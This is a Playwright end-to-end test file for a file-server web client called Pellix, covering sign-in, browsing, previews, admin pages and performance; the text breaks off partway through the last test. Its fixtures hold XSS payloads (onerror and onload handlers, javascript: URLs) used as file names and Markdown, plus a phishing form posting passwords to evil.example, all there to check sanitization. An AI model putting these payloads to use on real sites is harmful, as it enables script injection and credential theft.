// Browser tests of the web client: Debian's chromium, driven by
// playwright-core, against the real pellix executable on loopback with a
// local-disk storage made here.
//
//   node e2e/run.mjs <path to pellix> [name filter]
//
// PELLIX_WEB_SHOTS=<folder> also saves screenshots of the main pages there.
import { mkdirSync, mkdtempSync, rmSync, writeFileSync } from "node:fs";
import { tmpdir } from "node:os";
import { basename, join, resolve } from "node:path";
import { chromium } from "playwright-core";
import { adminPassword, adminToken, apiCall, jwtSecret, startPellix } from "./server.mjs";

const executable = resolve(process.argv[2] || "../build/pellix");
const only = process.argv[3] || "";
const shots = process.env.PELLIX_WEB_SHOTS || "";
const chromiumPath = process.env.PELLIX_CHROMIUM || "/usr/bin/chromium";

const tests = [];
const test = (name, fn) => tests.push({ name, fn });
// Filled by every page of the browser (see main); a test that provokes a
// violation on purpose takes its own out.
const cspViolations = [];
// The sanitizer parses hostile Markdown in the page's document, and the
// browser reports every handler attribute it parses there against the
// page's policy, although the sanitizer drops each before anything could
// run. Tests that feed such Markdown take those reports out, and check
// themselves that nothing ran and nothing reached the page.
function takeSanitizerReports() {
  for (let i = cspViolations.length - 1; i >= 0; i--) if (cspViolations[i].includes(": script-src-attr ")) cspViolations.splice(i, 1);
}

function expect(cond, message) {
  if (!cond) throw new Error(message);
}

const png1x1 = Buffer.from("iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==", "base64");
const xssName = "<img src=x onerror=alert(1)>.md";
// Names a WebDAV writer, a peer or a cloud drive may give a file, in every
// kind of preview: each must show as typed and run nothing.
const hostilePayloads = ["<img src=x onerror=alert(11)>", '"><svg onload=alert(12)>', "javascript:alert(13)"];
const hostileKinds = ["mp4", "mp3", "png", "txt", "md", "bin"];
const hostileNames = hostilePayloads.flatMap((p) => hostileKinds.map((ext) => `${p}.${ext}`));
// What an injection leaves in the page, whether or not the policy stopped it.
const injectedMarkup = '[onerror], [onload], [href^="javascript:" i], [src^="javascript:" i]';

function makeFixture() {
  const dir = mkdtempSync(join(tmpdir(), "pellix-web-files-"));
  const put = (rel, content) => {
    mkdirSync(join(dir, rel, ".."), { recursive: true });
    writeFileSync(join(dir, rel), content);
  };
  put("photo.png", png1x1);
  put("clip.mp4", Buffer.alloc(2048));
  put("song.mp3", Buffer.alloc(2048));
  put("notes.txt", "first line of notes\nsecond line\n");
  put("GUIDE.MD", "# Guide heading\n\nSome **bold** text.\n\n```js\nconst x = 1;\n```\n");
  put("data.bin", Buffer.alloc(1536));
  put(xssName, "# named badly\n");
  put("readme.md", "bottom text\n\n<script>window.__xss = 'script'</script>\n<img src=x onerror=\"window.__xss='img'\">\n");
  const hostileContent = { mp4: Buffer.alloc(2048), mp3: Buffer.alloc(2048), png: png1x1, txt: "hostile text\n", md: "# hostile heading\n", bin: Buffer.alloc(512) };
  for (const name of hostileNames) put(`hostile/${name}`, hostileContent[name.split(".").pop()]);
  put(
    "phish.md",
    [
      "# Session expired",
      "",
      '<form action="https://evil.example/steal" method="post"><input name="password" type="password"><button>Sign in</button></form>',
      "",
      "<style>body { display: none }</style>",
      '<div style="position:fixed;inset:0;z-index:9999;background:#fff">Overlay by style</div>',
      '<div class="el-overlay">Overlay by class</div>',
      '<iframe src="https://evil.example/"></iframe>',
      "",
      'A [link](https://example.org/) and <a href="/local" target="_top">one inside</a>.',
      "",
    ].join("\n"),
  );
  put("secret/hidden.txt", "hidden");
  put("announced/inside.txt", "inside");
  for (let i = 0; i < 10000; i++) put(`many/file-${String(i).padStart(5, "0")}.txt`, "");
  return dir;
}

async function setUp(base, dir) {
  const token = await adminToken(base);
  const guest = await apiCall(base, "/admin/user/enable", { id: 2, username: "guest", role: 9, enable: true }, token);
  expect(guest.code === 0, `guest: ${JSON.stringify(guest)}`);
  const mount = await apiCall(base, "/admin/storage/mount", { mount_path: "/local", engine: "native", extra: JSON.stringify({ root_path: dir }), remark: "" }, token);
  expect(mount.code === 0, `mount: ${JSON.stringify(mount)}`);
  const folder = await apiCall(base, "/admin/folder/add_setting", { folder: "/local/secret", write: false, password: "open-sesame", topmd: "", readme: "" }, token);
  expect(folder.code === 0, `folder setting: ${JSON.stringify(folder)}`);
  // /local/announced: the top announcement is the address of a Markdown
  // file, the bottom one Markdown text with markup that must not run.
  const topmd = `${base}/dist/doc/README.md`;
  const announce = await apiCall(base, "/admin/folder/add_setting", { folder: "/local/announced", write: false, password: "", topmd, readme: "bottom <b>announcement</b>\n\n<script>window.__xss = 'readme'</script><img src=x onerror=\"window.__xss='readme-img'\">" }, token);
  expect(announce.code === 0, `announcement: ${JSON.stringify(announce)}`);
  return token;
}

// A fresh page with empty storage; the language is fixed unless asked.
async function newPage(context, base, { lang = "en" } = {}) {
  const page = await context.newPage();
  page.alerts = [];
  page.on("dialog", (d) => {
    page.alerts.push(d.message());
    d.dismiss().catch(() => {});
  });
  await page.goto(`${base}/@docs`);
  await page.evaluate((lang) => {
    localStorage.clear();
    if (lang) localStorage.setItem("lang", lang);
  }, lang);
  return page;
}

const toast = async (page, text) => {
  await page.locator(".el-message", { hasText: text }).first().waitFor();
};
// Waits until a form field shows a value (forms fill in from an answer).
const hasValue = (page, selector, value) => page.waitForFunction(([selector, value]) => document.querySelector(selector)?.value === value, [selector, value]);
const row = (page, name) => page.locator(`.file-row[data-name="${name.replace(/"/g, '\\"')}"]`);
async function shot(page, name) {
  if (!shots) return;
  mkdirSync(shots, { recursive: true });
  await page.waitForTimeout(300);
  await page.screenshot({ path: join(shots, `${name}.png`), fullPage: false });
}

test("first load stays small and leaves heavy previews unloaded", async ({ context, base }) => {
  const page = await newPage(context, base);
  await page.goto(`${base}/`);
  await row(page, "local").waitFor();
  await page.waitForLoadState("networkidle");
  const loaded = await page.evaluate(() =>
    performance
      .getEntriesByType("resource")
      .filter((e) => /\/dist\/(js|css)\//.test(e.name))
      .map((e) => ({ url: e.name, wire: e.encodedBodySize, plain: e.decodedBodySize })),
  );
  const wire = loaded.reduce((n, r) => n + r.wire, 0);
  const plain = loaded.reduce((n, r) => n + r.plain, 0);
  console.log(`    first load: ${loaded.length} scripts and style sheets, ${(wire / 1024).toFixed(1)} KiB on the wire (${(plain / 1024).toFixed(1)} KiB unpacked)`);
  expect(wire > 0 && wire <= 250 * 1024, `first load transfers ${wire} bytes`);
  expect(wire < plain / 2, "scripts and style sheets sent uncompressed");
  const heavy = loaded.filter((r) => /(CodeView|markdown|VideoPreview|AudioPreview)\./.test(r.url));
  expect(heavy.length === 0, `heavy chunks on first load: ${heavy.map((r) => r.url)}`);
  await page.close();
});

test("sign-in: refused with a toast, then signed in; the sign-in page then leads to the profile", async ({ context, base, adminPassword }) => {
  const page = await newPage(context, base);
  await page.goto(`${base}/@admin/login`);
  await page.locator("[data-test=login]").click();
  await page.getByText("Username cannot be empty").waitFor();
  await page.locator("[data-test=username]").fill("admin");
  await page.locator("[data-test=password]").fill("wrong");
  await shot(page, "login-en");
  await page.locator("[data-test=login]").click();
  await toast(page, "Account or password error");
  expect(page.url().endsWith("/@admin/login"), "left the sign-in page");
  await page.locator("[data-test=password]").fill(adminPassword);
  await page.locator("[data-test=login]").click();
  await page.waitForURL(`${base}/@admin/home`);
  expect((await page.evaluate(() => localStorage.getItem("token"))).split(".").length === 3, "token not stored");
  await page.goto(`${base}/@admin/login`);
  await page.waitForURL(`${base}/@admin/home`);
  await page.close();
});

test("browse: root, a mounted folder, breadcrumb, sizes and times", async ({ context, base }) => {
  const page = await newPage(context, base);
  await page.goto(`${base}/`);
  await row(page, "local").click();
  await page.waitForURL(`${base}/local`);
  await row(page, "data.bin").waitFor();
  expect((await row(page, "data.bin").locator(".col-size").textContent()) === "1.50 KB", "size of data.bin");
  expect(/^\d{4}-\d\d-\d\d \d\d:\d\d:\d\d$/.test(await row(page, "data.bin").locator(".col-modified").textContent()), "time format");
  expect((await row(page, "secret").locator(".col-size").textContent()) === "-", "folder size");
  await shot(page, "browser-en");
  await page.setViewportSize({ width: 390, height: 844 });
  await shot(page, "browser-phone-en");
  await page.setViewportSize({ width: 1280, height: 800 });
  await row(page, "many").click();
  await row(page, "file-00000.txt").waitFor();
  await page.locator(".crumbs a", { hasText: "local" }).click();
  await page.waitForURL(`${base}/local`);
  await row(page, "notes.txt").waitFor();
  await page.goBack();
  await row(page, "file-00000.txt").waitFor();
  await page.close();
});

test("previews: picture, video, audio, text, Markdown, other; Copy link", async ({ context, base }) => {
  await context.grantPermissions(["clipboard-read", "clipboard-write"], { origin: base });
  const page = await newPage(context, base);
  await page.goto(`${base}/local`);

  await row(page, "photo.png").click();
  const img = page.locator(".preview__picture img");
  await img.waitFor();
  await page.waitForFunction(() => document.querySelector(".preview__picture img")?.naturalWidth === 1);
  await page.locator("[data-test=copy-link]").click();
  await toast(page, "copy success");
  const link = await page.evaluate(() => navigator.clipboard.readText());
  const src = await img.evaluate((e) => e.src);
  expect(link === src && link.includes("photo.png"), `copied ${link}, picture at ${src}`);
  expect((await fetch(link)).status === 200, "copied link does not download");

  await page.goto(`${base}/local/clip.mp4`);
  await page.locator('.art-video-player video[src*="clip.mp4"]').waitFor({ state: "attached" });
  expect((await page.locator(".players__item").evaluateAll((els) => els.map((e) => e.title))).join() === "PotPlayer,Infuse,MX Player,nPlayer,VLC", "player icons");
  await shot(page, "preview-video-en");

  await page.goto(`${base}/local/song.mp3`);
  await page.locator(".aplayer-title", { hasText: "song.mp3" }).waitFor();

  await page.goto(`${base}/local/notes.txt`);
  await page.locator(".cm-content", { hasText: "second line" }).waitFor();
  expect(await page.locator(".cm-lineNumbers").count() > 0, "line numbers on a wide window");
  await shot(page, "preview-text-en");

  await page.goto(`${base}/local/GUIDE.MD`);
  await page.locator(".markdown-body h1", { hasText: "Guide heading" }).waitFor();
  expect(await page.locator(".markdown-body pre.hljs").count() === 1, "code block not highlighted");

  await page.goto(`${base}/local/data.bin`);
  await page.locator(".preview__other-meta", { hasText: "1.50 KB / " }).waitFor();
  await page.evaluate(() => (window.open = (url, target) => (window.__opened = [url, target])));
  await page.locator(".preview__other .el-button").click();
  const [opened, target] = await page.evaluate(() => window.__opened);
  expect(opened.includes("data.bin") && target === "_blank", `Download opened ${opened} in ${target}`);
  await page.close();
});

test("protected folder: wrong password, right password, remembered on reload", async ({ context, base }) => {
  const page = await newPage(context, base);
  await page.goto(`${base}/local/secret`);
  await page.locator("[data-test=access-pwd]").fill("nope");
  await page.locator("[data-test=access-confirm]").click();
  await toast(page, "Access password error");
  await shot(page, "password-en");
  await page.locator("[data-test=access-pwd]").fill("open-sesame");
  await page.locator("[data-test=access-confirm]").click();
  await row(page, "hidden.txt").waitFor();
  expect((await page.evaluate(() => localStorage.getItem("access_pwd"))) === "open-sesame", "password not stored");
  await page.reload();
  await row(page, "hidden.txt").waitFor();
  expect((await page.locator("[data-test=access-pwd]").count()) === 0, "asked again after reload");
  await row(page, "hidden.txt").click();
  await page.locator(".cm-content", { hasText: "hidden" }).waitFor();
  await page.close();
});

test("an expired token signs out with a toast", async ({ context, base }) => {
  const page = await newPage(context, base);
  const b64 = (o) => Buffer.from(JSON.stringify(o)).toString("base64url");
  const expired = `${b64({ alg: "HS256", typ: "JWT" })}.${b64({ username: "admin", exp: 1000, iat: 900, nbf: 900 })}.${jwtSecret && "c2lnbmF0dXJl"}`;
  await page.evaluate((t) => localStorage.setItem("token", t), expired);
  await page.goto(`${base}/local`);
  await toast(page, "Token is expired");
  await page.waitForURL(`${base}/@admin/login`);
  expect((await page.evaluate(() => localStorage.getItem("token"))) === "", "token kept");
  await page.close();
});

test("language: Chinese from the switch, kept over a reload", async ({ context, base }) => {
  const page = await newPage(context, base);
  await page.goto(`${base}/local`);
  await page.locator(".file-table__head", { hasText: "Modified" }).waitFor();
  await page.locator("[data-test=lang-switch]").click();
  await page.locator(".el-dropdown-menu__item", { hasText: "中文" }).click();
  await page.locator(".file-table__head", { hasText: "修改时间" }).waitFor();
  await page.reload();
  await page.locator(".file-table__head", { hasText: "修改时间" }).waitFor();
  await shot(page, "browser-zh");
  await page.setViewportSize({ width: 390, height: 844 });
  await shot(page, "browser-phone-zh");
  await page.goto(`${base}/@admin/login`);
  await page.getByText("登录到Pellix").waitFor();
  await shot(page, "login-zh");
  await page.close();
});

test("file names and Markdown from the server run nothing", async ({ context, base }) => {
  const page = await newPage(context, base);
  await page.goto(`${base}/local/announced`);
  await row(page, "inside.txt").waitFor();
  await page.locator(".announce .markdown-body h1", { hasText: "Pellix" }).waitFor();
  await page.locator(".announce .markdown-body b", { hasText: "announcement" }).waitFor();
  await page.goto(`${base}/local`);
  await row(page, xssName).click();
  await page.locator(".markdown-body h1", { hasText: "named badly" }).waitFor();
  await page.goto(`${base}/local/readme.md`);
  await page.locator(".markdown-body", { hasText: "bottom text" }).waitFor();
  await page.waitForTimeout(300);
  expect(page.alerts.length === 0, `alerts: ${page.alerts}`);
  expect((await page.evaluate(() => window.__xss)) === undefined, "script from Markdown ran");
  expect((await page.locator(".markdown-body script").count()) === 0, "script element kept");
  expect((await page.locator(injectedMarkup).count()) === 0, "handler attribute kept");
  takeSanitizerReports();
  await page.close();
});

test("the page's content policy refuses inline script, and the tests hear of it", async ({ context, base }) => {
  const page = await newPage(context, base);
  await page.goto(`${base}/local`);
  await row(page, "notes.txt").waitFor();
  const ran = await page.evaluate(async () => {
    const s = document.createElement("script");
    s.textContent = "window.__inline = true";
    document.body.append(s);
    const a = document.createElement("a");
    a.href = "javascript:window.__inline = true";
    document.body.append(a);
    a.click();
    await new Promise((r) => setTimeout(r, 200));
    return window.__inline === true;
  });
  expect(!ran, "inline script ran");
  for (let i = 0; i < 50 && cspViolations.length === 0; i++) await page.waitForTimeout(100);
  const refused = cspViolations.splice(0);
  expect(refused.length > 0 && refused.every((v) => v.includes("script-src")), `violations seen: ${refused.join("; ")}`);
  await page.close();
});

// Opens a file from its folder's listing and waits until its preview shows.
async function openPreview(page, name) {
  try {
    await showPreview(page, name);
  } catch (e) {
    throw new Error(`preview of ${JSON.stringify(name)}: ${e.message}`);
  }
}

async function showPreview(page, name) {
  // A click that lands while the listing is still being drawn again (after
  // going back, on a busy machine) can be lost; the file's own address is
  // then the only sign of it, so the click is repeated until it is reached.
  const shown = (n) => document.querySelector("[data-test=preview-name]")?.textContent === n;
  for (let attempt = 1; ; attempt++) {
    await row(page, name).click();
    try {
      await page.waitForFunction(shown, name, { timeout: 10000 });
      break;
    } catch (e) {
      if (attempt === 3) throw e;
    }
  }
  const kind = name.split(".").pop();
  if (kind === "mp4") await page.locator(".art-video-player video").waitFor({ state: "attached" });
  if (kind === "mp3") await page.waitForFunction((n) => document.querySelector(".aplayer-title")?.textContent === n, name);
  if (kind === "png") await page.waitForFunction((n) => { const img = document.querySelector(".preview__picture img"); return img?.naturalWidth === 1 && img.alt === n; }, name);
  if (kind === "txt") await page.locator(".cm-content", { hasText: "hostile text" }).waitFor();
  if (kind === "md") await page.locator(".markdown-body h1", { hasText: "hostile heading" }).waitFor();
  if (kind === "bin") await page.waitForFunction((n) => document.querySelector(".preview__other-name")?.textContent === n, name);
}

test("hostile file names stay text: listing, every kind of preview, search", async ({ context, base }) => {
  const page = await newPage(context, base);
  await page.goto(`${base}/local/hostile`);
  for (const name of hostileNames) {
    expect((await row(page, name).locator(".file-row__name").textContent()) === name, `listed name of ${name}`);
  }
  expect((await page.locator(injectedMarkup).count()) === 0, "markup from a name in the listing");
  for (const name of hostileNames) {
    await openPreview(page, name);
    expect((await page.locator(injectedMarkup).count()) === 0, `markup from the name in the preview of ${name}`);
    await page.goBack();
    await page.locator("[data-test=preview-name]").waitFor({ state: "detached" });
    await row(page, name).waitFor();
  }
  await page.locator("[data-test=search]").click();
  for (const payload of hostilePayloads) {
    await page.locator("[data-test=search-name]").fill(payload);
    await page.locator("[data-test=search-name]").press("Enter");
    await page.locator(".el-dialog .el-empty").waitFor();
  }
  expect((await page.locator(injectedMarkup).count()) === 0, "markup from a search");
  await page.waitForTimeout(300);
  expect(page.alerts.length === 0, `alerts: ${page.alerts}`);
  await page.close();
});

test("Markdown keeps its text and links, but no forms, styles, frames or overlays", async ({ context, base }) => {
  const page = await newPage(context, base);
  await page.goto(`${base}/local/phish.md`);
  const body = page.locator(".markdown-body");
  await body.locator("h1", { hasText: "Session expired" }).waitFor();
  const found = await body.evaluate((el) => ({
    dropped: [...el.querySelectorAll("form, input, button, style, iframe, [style], [class]:not([class^=hljs])")].map((e) => e.outerHTML),
    fixed: [...el.querySelectorAll("*")].filter((e) => ["fixed", "absolute"].includes(getComputedStyle(e).position)).map((e) => e.outerHTML),
    links: [...el.querySelectorAll("a")].map((a) => [a.getAttribute("href"), a.getAttribute("rel"), a.getAttribute("target")]),
    text: el.textContent,
  }));
  expect(found.dropped.length === 0, `kept: ${found.dropped.join(" ")}`);
  expect(found.fixed.length === 0, `placed over the page: ${found.fixed.join(" ")}`);
  expect(found.text.includes("Overlay by style") && found.text.includes("Overlay by class"), "text of the dropped markup lost");
  expect(
    JSON.stringify(found.links) === JSON.stringify([["https://example.org/", "noopener noreferrer", "_blank"], ["/local", "noopener noreferrer", null]]),
    `links: ${JSON.stringify(found.links)}`,
  );
  expect(await page.locator("body").isVisible(), "a style of the Markdown hid the page");
  await page.close();
});

test("the site notice and the documentation page", async ({ context, base, token }) => {
  const site = await apiCall(base, "/admin/preference/site_get", undefined, token);
  const prefs = Object.fromEntries(site.data.data.map((p) => [p.key, p.value]));
  const update = (notice) =>
    apiCall(base, "/admin/preference/site_update", { title: prefs.site_title, logo: "", favicon: "", domain: "", notice, global_sign: false, sign_expiration: 4 }, token);
  expect((await update("**Maintenance** tonight <img src=x onerror=alert(2)>")).code === 0, "notice not saved");
  try {
    const page = await newPage(context, base);
    await page.goto(`${base}/`);
    await page.locator(".site-notice strong", { hasText: "Maintenance" }).waitFor();
    expect(page.alerts.length === 0, "notice ran a script");
    expect((await page.locator(injectedMarkup).count()) === 0, "handler attribute kept in the notice");
    takeSanitizerReports();
    await page.goto(`${base}/@docs`);
    await page.locator(".markdown-body h1", { hasText: "Pellix" }).waitFor();
    // The sign-in page's help on a forgotten password leads to the section
    // of the documentation that explains the reset.
    await page.goto(`${base}/@admin/login`);
    const help = await page.locator("a", { hasText: "Forgot password?" }).getAttribute("href");
    await page.goto(base + help);
    await page.locator(`.markdown-body [id="${help.split("#")[1]}"]`).waitFor();
    await page.locator(".markdown-body", { hasText: "--reset-admin-password" }).waitFor();
    await page.close();
  } finally {
    await update("");
  }
});

// Frames per second during two seconds of a brisk, steady scroll (4,000
// pixels a second), and the page's main-thread time per frame drawn (which
// a busy machine inflates less than it lowers the frame rate).
async function scrollCost(page) {
  const cdp = await page.context().newCDPSession(page);
  await cdp.send("Performance.enable");
  const busy = async () => (await cdp.send("Performance.getMetrics")).metrics.find((m) => m.name === "TaskDuration").value;
  const before = await busy();
  const frames = await page.evaluate(async () => {
    const start = performance.now();
    const end = start + 2000;
    let frames = 0;
    await new Promise((done) => {
      const step = () => {
        frames++;
        const max = Math.max(1, document.documentElement.scrollHeight - innerHeight);
        window.scrollTo(0, (((performance.now() - start) / 1000) * 4000) % max);
        if (performance.now() < end) requestAnimationFrame(step);
        else done();
      };
      requestAnimationFrame(step);
    });
    return frames;
  });
  const msPerFrame = ((await busy()) - before) * 1000 / frames;
  await cdp.detach();
  return `${(frames / 2).toFixed(0)} frames/s, ${msPerFrame.toFixed(1)} ms of main thread a frame`;
}

test("ten thousand entries render and scroll (measured)", async ({ context, base }) => {
  const page = await newPage(context, base);
  await page.goto(`${base}/local`);
  await row(page, "many").waitFor();
  const answered = page.waitForResponse((r) => r.url().endsWith("/file/list")).then(() => page.evaluate(() => performance.now()));
  await row(page, "many").click();
  const answerAt = await answered;
  await row(page, "file-00000.txt").waitFor();
  const shownAt = await page.evaluate(() => new Promise((r) => requestAnimationFrame(() => r(performance.now()))));
  const rows = await page.locator(".file-row").count();
  expect(rows < 200, `${rows} rows in the page for 10,000 entries`);
  const table = await scrollCost(page);
  // Rows are reused as the page scrolls: wherever it stops, down or back up,
  // the row under any point shows the entry that belongs there, and every
  // row in the page is placed where its entry belongs.
  for (const at of [0.5, 0.93, 0.2, 0.0005, 1]) {
    await page.evaluate((at) => window.scrollTo(0, at * (document.documentElement.scrollHeight - innerHeight)), at);
    await page.waitForFunction(() => {
      const body = document.querySelector(".file-table__body");
      const top = body.getBoundingClientRect().top;
      const name = (i) => `file-${String(i).padStart(5, "0")}.txt`;
      const under = document.elementFromPoint(300, innerHeight / 2)?.closest(".file-row");
      const placed = [...body.querySelectorAll(".file-row")].every((r) => r.dataset.name === name(Math.round((r.getBoundingClientRect().top - top) / 48)));
      return placed && under?.dataset.name === name(Math.floor((innerHeight / 2 - top) / 48));
    });
  }
  await row(page, "file-09999.txt").waitFor();
  // The same scroll over a plain page of text, for comparison on this machine.
  await page.goto(`${base}/@docs`);
  await page.locator(".markdown-body h1").waitFor();
  const plain = await scrollCost(page);
  console.log(`    10,000 entries: table drawn ${(shownAt - answerAt).toFixed(0)} ms after the answer; scrolling: ${table} (plain documentation page: ${plain})`);
  await page.close();
});

// Administration pages.

async function signedIn(context, base, username, password, opts) {
  const page = await newPage(context, base, opts);
  const answer = await apiCall(base, "/admin/login", { username, password });
  expect(answer.code === 0, `sign-in of ${username}: ${JSON.stringify(answer)}`);
  await page.evaluate((t) => localStorage.setItem("token", t), answer.data.token);
  return page;
}
const admin = (context, base, opts) => signedIn(context, base, "admin", adminPassword, opts);
const confirmBox = (page) => page.locator(".el-message-box__btns .el-button--primary").click();
const pick = async (page, select, option) => {
  await page.locator(select).click();
  await page.locator(".el-select-dropdown__item:visible", { hasText: option }).first().click();
};
const userSwitch = (page, name) => page.locator(".el-table__row", { has: page.locator(`[data-test=edit-${name}]`) }).locator(".el-switch");
const card = (page, mount) => page.locator(`.storage-card[data-mount="${mount}"]`);

test("admin: add a local storage through its form, browse it, disable and enable it", async ({ context, base, fixture }) => {
  const page = await admin(context, base);
  await page.goto(`${base}/@admin/storage`);
  await card(page, "/local").waitFor();
  await shot(page, "admin-storage-en");
  await page.locator("[data-test=add-storage]").click();
  await page.waitForURL(`${base}/@admin/storage/mount`);
  await pick(page, ".el-form-item:has([data-test=engine]) .el-select", "Local Storage");
  await page.getByText("The complete path of the local folder").waitFor();
  await page.locator("[data-test=save]").click();
  await page.getByText("Required: Local Directory").waitFor();
  // A mount path already taken is refused; the form stays as typed.
  await page.locator("[data-test=mount-path]").fill("/local");
  await page.locator("[data-test=item-root_path]").fill(join(fixture, "secret"));
  await page.locator("[data-test=save]").click();
  await page.locator(".el-message--error").first().waitFor();
  expect(page.url() === `${base}/@admin/storage/mount`, "left the form after a refused save");
  expect((await page.locator("[data-test=item-root_path]").inputValue()) === join(fixture, "secret"), "typed root lost");
  await page.locator("[data-test=mount-path]").fill("/second");
  await shot(page, "admin-storage-form-en");
  await page.locator("[data-test=save]").click();
  await toast(page, "add success");
  await page.waitForURL(`${base}/@admin/storage`);
  await card(page, "/second").getByText("work").waitFor();

  await page.goto(`${base}/second`);
  await row(page, "hidden.txt").waitFor();

  await page.goto(`${base}/@admin/storage`);
  await card(page, "/second").locator("[data-test=switch]", { hasText: "Disable" }).click();
  await page.getByText("Are you sure want to disable [/second]?").waitFor();
  await confirmBox(page);
  await toast(page, "update success");
  await card(page, "/second").locator("[data-test=switch]", { hasText: "Enable" }).waitFor();
  await card(page, "/second").locator("[data-test=switch]").click();
  await confirmBox(page);
  await card(page, "/second").locator("[data-test=switch]", { hasText: "Disable" }).waitFor();

  // Editing brings the saved values back; a cleared field is refused by the form.
  await card(page, "/second").locator("[data-test=edit]").click();
  await page.waitForURL(/\/@admin\/storage\/edit\/\d+$/);
  await hasValue(page, "[data-test=item-root_path]", join(fixture, "secret"));
  await page.locator("[data-test=remark]").fill("kept remark");
  await page.locator("[data-test=save]").click();
  await toast(page, "change success");
  await card(page, "/second").getByText("kept remark").waitFor();

  await card(page, "/second").locator("[data-test=delete]").click();
  await page.getByText("Are you sure want to delete [/second]?").waitFor();
  await confirmBox(page);
  await toast(page, "delete success");
  await card(page, "/second").waitFor({ state: "detached" });
  await page.close();
});

test("admin: a storage whose root is missing shows the error state with its text", async ({ context, base, token, fixture }) => {
  // Mounted while its folder existed, then mounted again after it went away.
  const root = join(fixture, "..", `${basename(fixture)}-gone`);
  mkdirSync(root);
  const mount = await apiCall(base, "/admin/storage/mount", { mount_path: "/gone", engine: "native", extra: JSON.stringify({ root_path: root }), remark: "" }, token);
  expect(mount.code === 0, `mount: ${JSON.stringify(mount)}`);
  rmSync(root, { recursive: true });
  const id = (await apiCall(base, "/admin/storage/list", undefined, token)).data.find((s) => s.mount_path === "/gone").id;
  await apiCall(base, "/admin/storage/switch", { id }, token);
  await apiCall(base, "/admin/storage/switch", { id }, token);
  const page = await admin(context, base);
  await page.goto(`${base}/@admin/storage`);
  const c = card(page, "/gone");
  await c.getByText("error", { exact: true }).waitFor();
  await c.locator("[data-test=status-error]").hover();
  await page.locator(".el-popover", { hasText: "no such file or directory" }).waitFor();
  await shot(page, "admin-storage-error-en");
  await page.close();
  await apiCall(base, "/admin/storage/delete", { id }, token);
});

test("admin: add a user with permissions; that user is refused the admin pages and changes a password", async ({ context, base }) => {
  const page = await admin(context, base);
  await page.goto(`${base}/@admin/user`);
  await page.locator("[data-test=edit-admin]").waitFor();
  expect(await page.locator("[data-test=delete-admin]").count() === 0 && (await page.locator("[data-test=delete-guest]").count()) === 0, "built-in accounts deletable");
  expect(await userSwitch(page, "admin").evaluate((e) => e.classList.contains("is-disabled")), "admin switch usable");
  await page.locator("[data-test=add-user]").click();
  await page.locator("[data-test=user-confirm]").click();
  await page.getByText("Username cannot be empty").waitFor();
  await page.locator("[data-test=user-name]").fill("alice");
  await page.locator("[data-test=user-password]").fill("alice-pass-1");
  await page.locator("[data-test=perm-1]").click();
  await page.locator("[data-test=perm-5]").click();
  await shot(page, "admin-user-dialog-en");
  await page.locator("[data-test=user-confirm]").click();
  await toast(page, "add success");
  await page.locator("[data-test=edit-alice]").waitFor();
  await shot(page, "admin-users-en");

  // The same name again is refused; the dialog keeps what was typed.
  await page.locator("[data-test=add-user]").click();
  await page.locator("[data-test=user-name]").fill("alice");
  await page.locator("[data-test=user-password]").fill("x");
  await page.locator("[data-test=user-confirm]").click();
  await toast(page, "username already exist");
  expect((await page.locator("[data-test=user-name]").inputValue()) === "alice", "typed name lost");
  await page.keyboard.press("Escape");

  const list = await apiCall(base, "/admin/user/list", { query: "", pagenum: 1, pagesize: 10 }, (await apiCall(base, "/admin/login", { username: "admin", password: adminPassword })).data.token);
  const alice = list.data.users.find((u) => u.username === "alice");
  expect(alice && alice.perm === 0b100010 && alice.enable === true, `stored alice: ${JSON.stringify(alice)}`);

  // The status switch asks first; Cancel leaves it.
  await page.goto(`${base}/@admin/user`);
  await userSwitch(page, "alice").click();
  await page.getByText("Are you sure want to disable alice?").waitFor();
  await page.locator(".el-message-box__btns .el-button:not(.el-button--primary)").click();
  await page.locator(".el-message-box").waitFor({ state: "hidden" });
  expect(await userSwitch(page, "alice").evaluate((e) => e.classList.contains("is-checked")), "switch moved on Cancel");
  // Signed in as alice (pages of one browser share the token): the profile
  // works, the administrator's pages are refused.
  const other = await signedIn(context, base, "alice", "alice-pass-1");
  await other.goto(`${base}/@admin/home`);
  await other.locator("[data-test=profile-username]", { hasText: "alice" }).waitFor();
  // The menu arrives in one answer: once it shows a third entry, it is whole.
  await other.locator(".el-menu-item").nth(2).waitFor();
  expect((await other.locator(".el-menu-item").count()) === 3, "alice sees the administrator's menu");
  await other.goto(`${base}/@admin/user`);
  await other.locator(".el-message--error").first().waitFor();
  await other.goto(`${base}/@admin/home`);
  await other.locator("[data-test=change-password]").click();
  await other.locator(".el-message-box input").fill("alice-pass-2");
  await confirmBox(other);
  await toast(other, "change success");
  expect((await apiCall(base, "/admin/login", { username: "alice", password: "alice-pass-2" })).code === 0, "new password refused");
  await other.close();

  await page.evaluate((t) => localStorage.setItem("token", t), (await apiCall(base, "/admin/login", { username: "admin", password: adminPassword })).data.token);
  await page.goto(`${base}/@admin/user`);

  await page.locator("[data-test=delete-alice]").click();
  await confirmBox(page);
  await toast(page, "delete success");
  await page.locator("[data-test=edit-alice]").waitFor({ state: "detached" });
  await page.close();
});

test("admin: hostile names in the delete confirmations are text", async ({ context, base, token, fixture }) => {
  const username = hostilePayloads[0];
  const folder = `/local/hostile/${hostilePayloads[1]}.md`;
  const mount = `/${hostilePayloads[2]}`;
  for (const [path, body] of [
    ["/admin/user/add", { username, password: "hostile-pass", role: 3, enable: true, perm: 0 }],
    ["/admin/folder/add_setting", { folder, write: false, password: "", topmd: "", readme: "" }],
    ["/admin/storage/mount", { mount_path: mount, engine: "native", extra: JSON.stringify({ root_path: join(fixture, "hostile") }), remark: "" }],
  ]) {
    const answer = await apiCall(base, path, body, token);
    expect(answer.code === 0, `${path}: ${JSON.stringify(answer)}`);
  }
  const page = await admin(context, base);
  await page.goto(`${base}/`);
  await row(page, mount.slice(1)).waitFor();
  expect((await page.locator(injectedMarkup).count()) === 0, "markup from a mount path in the listing");
  const confirmsDelete = async (name) => {
    const box = page.locator(".el-message-box__message");
    await box.waitFor();
    expect((await box.textContent()).includes(name), `confirmation: ${await box.textContent()}`);
    expect((await page.locator(injectedMarkup).count()) === 0, `markup from ${name}`);
    await confirmBox(page);
    await toast(page, "delete success");
  };

  await page.goto(`${base}/@admin/user`);
  await page.locator(".el-table__row", { hasText: username }).getByRole("button", { name: "Delete" }).click();
  await confirmsDelete(username);
  await page.goto(`${base}/@admin/folder`);
